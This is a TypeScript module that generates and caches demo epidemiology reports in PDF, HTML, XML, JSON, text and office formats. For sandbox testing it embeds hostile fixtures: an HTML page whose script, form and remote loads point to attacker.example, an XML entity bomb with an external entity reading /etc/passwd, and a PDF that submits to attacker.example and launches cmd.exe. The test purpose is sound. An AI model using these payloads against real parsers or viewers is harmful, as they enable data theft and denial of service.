/*
 * Produces the bytes and MIME type of a demo document. A request to DocumentFiles.file looks in
 * memory, then joins work already running for the same key, then reads the cache folder, and
 * generates only when these miss; JPEG formats skip all this and get a stock photo. The key is a
 * hash over the document's data, the seed and the generator version, and it names the entry in
 * memory, among the pending work and on disk. The generators are handed a seed per document and a
 * time fixed by its day, not the clock.
 */
import { createHash } from 'node:crypto'
import { mkdirSync, readFileSync, renameSync, writeFileSync } from 'node:fs'
import { homedir, tmpdir } from 'node:os'
import { join } from 'node:path'
import { DEMO_SEED, type DemoDocument } from '../demoDocuments'
import { spreadsheet, wordReport } from './office'
import { pdfReport, type ReportSpec } from './pdfReport'
import { chartPicture } from './pictures'

/** Raise when a generator changes what it writes: the cache folder changes with it. */
export const GENERATOR_VERSION = 6

const TYPES: Record<string, string> = {
  pdf: 'application/pdf',
  html: 'text/html',
  htm: 'text/html',
  htmls: 'text/html',
  xml: 'application/xml',
  json: 'application/json',
  txt: 'text/plain',
  png: 'image/png',
  jpg: 'image/jpeg',
  jpeg: 'image/jpeg',
  doc: 'application/msword',
  docx: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
  xls: 'application/vnd.ms-excel',
  xlsx: 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet',
}

export function contentType(format: string): string {
  return TYPES[format] ?? 'application/octet-stream'
}

export interface DocumentFile {
  bytes: Buffer
  type: string
}

/** Reports of a given size, by id: the cached-reopen benchmark's (about 1 MB), a 60-page one, the atlas. */
const SIZES: Record<number, Pick<ReportSpec, 'pages' | 'photos' | 'smallPhotos'>> = {
  // the newest report stays light: journeys download it over an emulated slow link
  1190: { pages: 4, photos: 0, smallPhotos: 0 },
  1188: { pages: 10, photos: 1, smallPhotos: 2 },
  1174: { pages: 60, photos: 9 },
  1198: { pages: 24, photos: 14 },
}

/**
 * Text outside ASCII goes into the HTML, XML, JSON and plain text files, where reading it in the
 * wrong encoding shows at once.
 */
const MULTILINGUAL = 'Ärzte, Überwachung, Español: vigilancia, Français : surveillance épidémiologique, Ελληνικά: επιτήρηση, 日本語: 感染症サーベイランス'

const PARAGRAPHS = [
  'This report summarises the epidemiological situation as assessed by the agency from the information available at the time of publication. Figures are provisional and may change as countries complete their reporting.',
  'Member States reported cases through the surveillance system; event-based surveillance screened media and official sources for signals. The assessment considers the likelihood of further spread and the impact on the population.',
  'Clinicians should consider the diagnosis in patients with compatible symptoms and a relevant travel or exposure history, and report suspected cases to the national public-health authorities without delay.',
]

/**
 * The ampersand goes first; replaced later, it would escape the ampersands of the entities just
 * written. Both kinds of quote are covered, so the result also fits in attribute values.
 */
export function xmlEscape(text: string): string {
  return text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;').replace(/'/g, '&apos;')
}

/**
 * The day in UTC, so the result does not shift with the time zone of the machine.
 */
function isoDay(ms: number): string {
  return new Date(ms).toISOString().slice(0, 10)
}

/**
 * Title and category are data and get escaped; the constant texts are inserted as they stand and
 * must stay free of markup characters.
 */
function html(doc: DemoDocument, categoryName: string): string {
  const title = xmlEscape(doc.DocumentName)
  // Deliberately no charset declaration, neither here nor in the response header.
  return [
    '<!DOCTYPE html>',
    '<html lang="en">',
    `<head><title>${title}</title><style>body{font-family:sans-serif;margin:1.5em;line-height:1.5}th,td{border:1px solid #999;padding:4px}</style></head>`,
    '<body>',
    `<h1>${title}</h1>`,
    `<p><strong>${xmlEscape(categoryName)}</strong> &middot; ${isoDay(doc.date)}</p>`,
    ...PARAGRAPHS.map((p) => `<p>${p}</p>`),
    `<p lang="mul">${MULTILINGUAL}</p>`,
    '<table><tr><th>Country</th><th>Cases</th><th>Deaths</th></tr><tr><td>Österreich</td><td>41</td><td>0</td></tr><tr><td>España</td><td>128</td><td>2</td></tr><tr><td>România</td><td>310</td><td>5</td></tr></table>',
    '<p><a href="https://www.example.org/varn">www.example.org/varn</a></p>',
    '</body>',
    '</html>',
    '',
  ].join('\n')
}

// Each part would do harm if the frame that shows it let it: run, navigate, post or call out.
const HOSTILE_HTML = `<!DOCTYPE html>
<html lang="en"><head><meta charset="utf-8"><title>Hostile test</title></head>
<body>
<h1>Hostile test: HTML report</h1>
<p>Nothing below may run, post, load from elsewhere or leave this frame.</p>
<script>document.title = 'script ran'; try { parent.postMessage('script ran', '*'); top.location = 'https://attacker.example/'; } catch (e) {}</script>
<img src="https://attacker.example/pixel.png?from=report" alt="remote image" width="40" height="40">
<iframe src="https://attacker.example/frame" title="remote frame" width="200" height="60"></iframe>
<form action="https://attacker.example/collect" method="post"><input name="note" value="secret"><button type="submit">Send</button></form>
<a href="javascript:document.title='link ran'">A script link</a>
<p onclick="document.title='handler ran'">A paragraph with a handler.</p>
</body></html>
`

// Each level multiplies the one below: a reader that expands entities would build gigabytes.
const ENTITY_XML = `<?xml version="1.0" encoding="UTF-8"?>
<!DOCTYPE report [
  <!ENTITY a "ha">
  <!ENTITY b "&a;&a;&a;&a;&a;&a;&a;&a;&a;&a;">
  <!ENTITY c "&b;&b;&b;&b;&b;&b;&b;&b;&b;&b;">
  <!ENTITY d "&c;&c;&c;&c;&c;&c;&c;&c;&c;&c;">
  <!ENTITY e "&d;&d;&d;&d;&d;&d;&d;&d;&d;&d;">
  <!ENTITY f "&e;&e;&e;&e;&e;&e;&e;&e;&e;&e;">
  <!ENTITY g "&f;&f;&f;&f;&f;&f;&f;&f;&f;&f;">
  <!ENTITY h "&g;&g;&g;&g;&g;&g;&g;&g;&g;&g;">
  <!ENTITY i "&h;&h;&h;&h;&h;&h;&h;&h;&h;&h;">
  <!ENTITY ext SYSTEM "file:///etc/passwd">
]>
<report><title>Hostile test: XML with nested entity definitions</title><body>&i;</body><leak>&ext;</leak></report>
`

/** What a document's bytes depend on: the same inputs give the same file, so they name it in the cache. */
function inputs(doc: DemoDocument, categoryName: string, seed: number) {
  // JSON.stringify writes these fields in this order before hashing, so renaming or reordering
  // them changes the keys. A missing empty flag counts as false, and only the day of the date
  // enters, as generate uses no finer time.
  return {
    v: GENERATOR_VERSION,
    seed,
    id: doc.DocumentId,
    title: doc.DocumentName,
    format: doc.DocumentFormat,
    category: categoryName,
    day: isoDay(doc.date),
    empty: doc.empty === true,
    hostile: doc.hostile ?? null,
    size: SIZES[doc.DocumentId] ?? null,
  }
}

/**
 * An empty document wins over everything else, then come the two hostile texts, whatever the
 * format says. The other hostile kinds take effect only in the PDF branch.
 */
async function generate(doc: DemoDocument, categoryName: string, seed: number, figure: Buffer | null): Promise<Buffer> {
  if (doc.empty) return Buffer.alloc(0)
  // Mixes the id into the seed so that documents differ under one seed. The xor works on 32 bits
  // and may come out negative; the shift by zero makes it an unsigned number again.
  const fileSeed = (seed ^ (doc.DocumentId * 2654435761)) >>> 0
  // Nine o'clock UTC on the document's day, so the moment of generation does not enter the file.
  const created = new Date(`${isoDay(doc.date)}T09:00:00Z`)
  const utf8 = (text: string) => Buffer.from(text, 'utf8')
  if (doc.hostile === 'html') return utf8(HOSTILE_HTML)
  if (doc.hostile === 'entities') return utf8(ENTITY_XML)
  switch (doc.DocumentFormat) {
    case 'pdf': {
      // Without a SIZES entry the id picks 2 to 4 pages: 1189 % 3 is 1, so 3 pages. An entry
      // replaces the whole default; 1174 names no smallPhotos, so that is left to pdfReport.
      const size = SIZES[doc.DocumentId] ?? { pages: 2 + (doc.DocumentId % 3), photos: 0, smallPhotos: 1 }
      const spec: ReportSpec = { seed: fileSeed, title: doc.DocumentName, category: categoryName, created, figure, ...size }
      if (doc.hostile === 'scripted') return pdfReport({ ...spec, pages: 2, smallPhotos: 0, openScript: "app.alert('script ran'); this.submitForm('https://attacker.example/collect');", launch: 'cmd.exe' })
      if (doc.hostile === 'protected') return pdfReport({ ...spec, pages: 2, smallPhotos: 0, userPassword: 'varn-demo' })
      const bytes = await pdfReport(spec)
      // cut in the middle of its objects: no cross-reference table, no end marker
      return doc.hostile === 'truncated' ? bytes.subarray(0, Math.floor(bytes.length * 0.55)) : bytes
    }
    case 'html':
    case 'htm':
    case 'htmls':
      return utf8(html(doc, categoryName))
    case 'xml':
      return utf8(
        [
          '<?xml version="1.0" encoding="UTF-8"?>',
          `<report id="${doc.DocumentId}" category="${xmlEscape(categoryName)}" published="${isoDay(doc.date)}">`,
          `  <title>${xmlEscape(doc.DocumentName)}</title>`,
          '  <events>',
          '    <event disease="Measles" country="Romania" cases="310"/>',
          '    <event disease="West Nile virus infection" country="Italy" cases="27"/>',
          '    <event disease="Avian influenza A(H5N1)" country="Cambodia" cases="2"/>',
          '  </events>',
          `  <note>${xmlEscape(MULTILINGUAL)}</note>`,
          '</report>',
          '',
        ].join('\n'),
      )
    case 'json':
      return utf8(
        JSON.stringify(
          {
            id: doc.DocumentId,
            title: doc.DocumentName,
            category: categoryName,
            published: isoDay(doc.date),
            indicators: [
              { pathogen: 'Influenza A(H3N2)', positivity: 0.142, week: 1 },
              { pathogen: 'RSV', positivity: 0.087, week: 1 },
              { pathogen: 'SARS-CoV-2', positivity: 0.031, week: 1 },
            ],
            note: MULTILINGUAL,
          },
          null,
          2,
        ) + '\n',
      )
    case 'txt':
      return utf8([doc.DocumentName, '='.repeat(Math.min(72, doc.DocumentName.length)), '', `${categoryName}, ${isoDay(doc.date)}`, '', ...PARAGRAPHS, '', MULTILINGUAL, ''].join('\n'))
    case 'xlsx':
    case 'xls':
      return spreadsheet({ seed: fileSeed, title: doc.DocumentName, category: categoryName, created })
    case 'docx':
    case 'doc':
      return wordReport({ seed: fileSeed, title: doc.DocumentName, category: categoryName, created, figure })
    // There is no case for jpg, because file() answers that format from a stock photo before
    // anything is generated.
    case 'png':
      return chartPicture(fileSeed)
    default:
      // A format outside every MIME table: an export the app can only hand to another app.
      return utf8(`VARN-EXPORT 1\nformat=${doc.DocumentFormat}\ntitle=${doc.DocumentName}\nid=${doc.DocumentId}\n` + 'ACGT'.repeat(64) + '\n')
  }
}

/** Where generated files are kept between starts: outside the repository, one folder per seed and generator. */
export function defaultCacheDir(seed: number, env: NodeJS.ProcessEnv = process.env): string {
  // VARN_DEMO_CACHE is used as the base itself; otherwise varn-talvor-demo goes under
  // XDG_CACHE_HOME or, failing that, .cache in the home folder. A value of blanks counts as unset,
  // because it trims to an empty string.
  const base = env.VARN_DEMO_CACHE?.trim() || join(env.XDG_CACHE_HOME?.trim() || join(homedir(), '.cache'), 'varn-talvor-demo')
  const key = createHash('sha256').update(`${seed}:${GENERATOR_VERSION}`).digest('hex').slice(0, 16)
  return join(base, key)
}

/**
 * In bytes: 96 MiB for the held files together. A single file over a quarter of it, 24 MiB, is not
 * held at all.
 */
const MEMORY_LIMIT = 96 * 1024 * 1024

/**
 * The demo documents' files: made on first use, written to the cache folder, read from it on
 * later starts. A few recently served ones stay in memory.
 */
export class DocumentFiles {
  /**
   * Work in progress by key, so that simultaneous requests for one file share one generation.
   */
  private readonly pending = new Map<string, Promise<Buffer>>()
  private readonly memory = new Map<string, Buffer>()
  /**
   * Sum of the lengths in memory; each set or delete there has to adjust it.
   */
  private held = 0
  private dir: string | null

  constructor(
    private readonly dataDir: string,
    readonly seed = DEMO_SEED,
    cacheDir: string | null = defaultCacheDir(seed),
  ) {
    this.dir = cacheDir
    if (this.dir) {
      try {
        mkdirSync(this.dir, { recursive: true })
      } catch {
        // a read-only home: keep files in memory only
        this.dir = join(tmpdir(), 'varn-talvor-demo', createHash('sha256').update(String(seed)).digest('hex').slice(0, 8))
        // Files then go to a folder under the system's temporary one. Its name leaves out the
        // generator version, but the file names carry it in their key. If this call fails too, the
        // constructor throws.
        mkdirSync(this.dir, { recursive: true })
      }
    }
  }

  async file(doc: DemoDocument, categoryName: string, picture: string | null): Promise<DocumentFile> {
    const type = contentType(doc.DocumentFormat)
    if (doc.DocumentFormat === 'jpg' || doc.DocumentFormat === 'jpeg') return { bytes: readFileSync(join(this.dataDir, 'images', 'document-photo.jpg')), type }
    const key = createHash('sha256').update(JSON.stringify(inputs(doc, categoryName, this.seed))).digest('hex').slice(0, 20)
    // A zero-length Buffer is still truthy, so an empty document counts as a hit.
    const held = this.memory.get(key)
    if (held) return { bytes: held, type }
    let work = this.pending.get(key)
    if (!work) {
      // No await lies between the lookup and the set, so two callers cannot both start the work.
      // The entry is removed on failure too, which lets the next request try again instead of
      // getting the old error.
      work = this.load(key, doc, categoryName, picture).finally(() => this.pending.delete(key))
      this.pending.set(key, work)
    }
    const bytes = await work
    this.remember(key, bytes)
    return { bytes, type }
  }

  private async load(key: string, doc: DemoDocument, categoryName: string, picture: string | null): Promise<Buffer> {
    const path = this.dir ? join(this.dir, `${doc.DocumentId}-${key}.bin`) : null
    if (path) {
      try {
        // Any read error counts as a miss and leads to generating.
        return readFileSync(path)
      } catch {
        // not made yet
      }
    }
    const figure = picture ? readFileSync(join(this.dataDir, 'images', picture)) : null
    const bytes = await generate(doc, categoryName, this.seed, figure)
    if (path) {
      // written whole under another name first, so that a stopped start leaves no half file
      const partial = `${path}.${process.pid}.part`
      // The process id in the name keeps two servers that share the folder from writing into the
      // same partial file.
      writeFileSync(partial, bytes)
      renameSync(partial, path)
    }
    return bytes
  }

  private remember(key: string, bytes: Buffer): void {
    // Callers that waited on the same work arrive here one after the other; without the has check
    // the length would be added to held twice.
    if (this.memory.has(key) || bytes.length > MEMORY_LIMIT / 4) return
    this.memory.set(key, bytes)
    this.held += bytes.length
    // A Map iterates in insertion order, so the entry added first goes first; being served again
    // does not move it. With 90 MiB held, adding 20 makes 110, and dropping an oldest entry of 15
    // leaves 95 and stops. The new file is last and at most 24 MiB, so it stays.
    for (const [oldest, value] of this.memory) {
      if (this.held <= MEMORY_LIMIT) break
      this.memory.delete(oldest)
      this.held -= value.length
    }
  }
}
